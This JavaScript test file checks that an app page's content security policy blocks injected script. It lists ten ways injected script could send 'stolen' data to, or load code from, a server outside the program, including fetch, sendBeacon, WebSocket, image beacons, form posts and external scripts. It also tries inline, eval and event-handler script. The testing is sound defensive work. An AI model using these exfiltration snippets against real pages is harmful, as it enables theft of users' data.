// The page runs under its content policy in the real program: script that
// got into the page cannot send to a server outside the program, by any of
// the page's ways to reach one, nor run script of its own making; and the
// page's ordinary work breaks none of the policy's rules.
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { after, before, describe, it } from 'node:test';

import { launchApp, policyViolations, settle, settleLog, waitForStartUp } from './harness.mjs';

// A server outside the program, on loopback, that records every request.
async function startOutsideServer() {
  const requests = [];
  const server = createServer((req, res) => {
    requests.push(`${req.method} ${req.url}`);
    res.setHeader('access-control-allow-origin', '*');
    res.end('ok');
  });
  server.on('upgrade', (req, socket) => {
    requests.push(`UPGRADE ${req.url}`);
    socket.destroy();
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    url: `http://127.0.0.1:${server.address().port}`,
    requests,
    stop: () => new Promise((resolve) => server.close(resolve)),
  };
}


// Each way the page could send to another host, and the directive that
// stops it (as the violation names it). Run in the page with `outside` the server's address.
const SENDS = [
  ['fetch POST', 'connect-src', `fetch(outside + '/fetch', { method: 'POST', body: 'stolen', mode: 'no-cors' }).catch(() => {});`],
  ['XMLHttpRequest', 'connect-src', `const x = new XMLHttpRequest(); x.open('POST', outside + '/xhr'); try { x.send('stolen'); } catch {}`],
  ['sendBeacon', 'connect-src', `try { navigator.sendBeacon(outside + '/beacon', 'stolen'); } catch {}`],
  ['WebSocket', 'connect-src', `try { new WebSocket(outside.replace('http', 'ws') + '/socket'); } catch {}`],
  ['image beacon', 'img-src', `new Image().src = outside + '/pixel?stolen';`],
  ['style sheet image', 'img-src', `const d = document.createElement('div'); d.style.backgroundImage = 'url(' + outside + '/background)'; d.style.width = d.style.height = '4px'; document.body.append(d);`],
  ['form post', 'form-action', `const f = document.createElement('form'); f.method = 'post'; f.action = outside + '/form'; f.target = '_blank'; document.body.append(f); f.submit();`],
  ['frame', 'frame-src', `const i = document.createElement('iframe'); i.src = outside + '/frame'; document.body.append(i);`],
  ['object', 'object-src', `const o = document.createElement('object'); o.data = outside + '/object'; document.body.append(o);`],
  ['script from outside', 'script-src-elem', `const s = document.createElement('script'); s.src = outside + '/script.js'; document.body.append(s);`],
];

describe('the content policy', () => {
  let app;
  let outside;

  before(async () => {
    outside = await startOutsideServer();
    app = await launchApp({ policyViolations: true });
    await waitForStartUp(app.session);
  });

  after(async () => {
    await app?.close();
    await outside?.stop();
  });

  it('the page starts and opens its panels and popovers with no rule of the policy broken', async () => {
    const { session } = app;
    // Every side panel, the builder and each category's popover, in turn.
    const opened = await session.executeAsync(`
      const frames = () => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done)));
      const seen = [];
      for (const button of document.querySelectorAll('.activity-btn, .qb-action[title^="Build"], .qb-category')) {
        button.click();
        await frames();
        seen.push(button.title);
      }
      return seen;`);
    assert.equal(opened.ok, true, opened.error);
    assert.ok(opened.value.length >= 6, JSON.stringify(opened.value));
    await settleLog(app);
    assert.deepEqual(policyViolations(app.log), []);
  });

  it('the parts that arrive after the first screen load under the policy', async () => {
    const { session } = app;
    const opened = await session.executeAsync(`
      const shown = (css) => new Promise((done) => {
        const look = () => (document.querySelector(css) ? done(true) : document.querySelector('.part-failed') ? done(false) : setTimeout(look, 20));
        look();
      });
      const open = async (title, css) => {
        const button = document.querySelector('.activity-btn[title^="' + title + '"]');
        if (!button.classList.contains('active')) button.click();
        return shown(css);
      };
      const help = await open('Help', '.help-panel .help-content, .help-panel .empty-state');
      await open('Types', '.side-panel .create');
      document.querySelector('.side-panel .create').click();
      const kindEditor = await shown('#cte-name');
      document.querySelector('.cancel').click();
      return { help, kindEditor };`);
    assert.equal(opened.ok, true, opened.error);
    assert.deepEqual(opened.value, { help: true, kindEditor: true });
    await settleLog(app);
    assert.deepEqual(policyViolations(app.log), []);
  });

  it('script in the page sends nothing to a server outside the program', async () => {
    const { session } = app;
    await session.execute(`
      window.__violations = [];
      document.addEventListener('securitypolicyviolation', (e) => window.__violations.push({ directive: e.effectiveDirective, blocked: e.blockedURI, policy: e.originalPolicy }));`);
    for (const [, , script] of SENDS) {
      await session.execute(`const outside = arguments[0]; ${script}`, [outside.url]);
    }
    const directives = JSON.stringify(SENDS.map(([, directive]) => directive));
    const violations = await session.waitForScript(
      'a violation for each way out',
      `const seen = new Set(window.__violations.map((v) => v.directive));
       return ${directives}.every((d) => seen.has(d)) && window.__violations;`,
    );
    for (const [what, directive] of SENDS) {
      assert.ok(
        violations.some((v) => v.directive === directive && v.blocked.startsWith(outside.url)),
        `${what}: no ${directive} violation in ${JSON.stringify(violations.map((v) => [v.directive, v.blocked]))}`,
      );
    }
    assert.match(violations[0].policy, /script-src 'self'( 'sha256-[A-Za-z0-9+/]{43}=')+;/);
    await settle(session);
    assert.deepEqual(outside.requests, []);
    // The server does record what reaches it.
    await fetch(`${outside.url}/from-the-test`);
    assert.deepEqual(outside.requests, ['GET /from-the-test']);
  });

  it('script of the page\'s own making does not run', async () => {
    const { session } = app;
    const outcome = await session.executeAsync(`
      window.__ran = [];
      const script = document.createElement('script');
      script.textContent = 'window.__ran.push("inline script")';
      document.body.append(script);
      const holder = document.createElement('div');
      holder.innerHTML = '<img src="data:," onerror="window.__ran.push(\\'event handler\\')"><a href="javascript:window.__ran.push(\\'link\\')">x</a>';
      document.body.append(holder);
      holder.querySelector('a').click();
      const refused = [];
      for (const [what, run] of [['eval', () => eval('window.__ran.push("eval")')], ['Function', () => new Function('window.__ran.push("Function")')()]]) {
        try { run(); } catch (error) { refused.push(what + ': ' + error.name); }
      }
      setTimeout('window.__ran.push("timer text")', 0);
      for (let i = 0; i < 2; i++) await new Promise((done) => requestAnimationFrame(() => setTimeout(done, 0)));
      return { ran: window.__ran, refused };`);
    assert.equal(outcome.ok, true, outcome.error);
    assert.deepEqual(outcome.value, { ran: [], refused: ['eval: EvalError', 'Function: EvalError'] });
  });
});
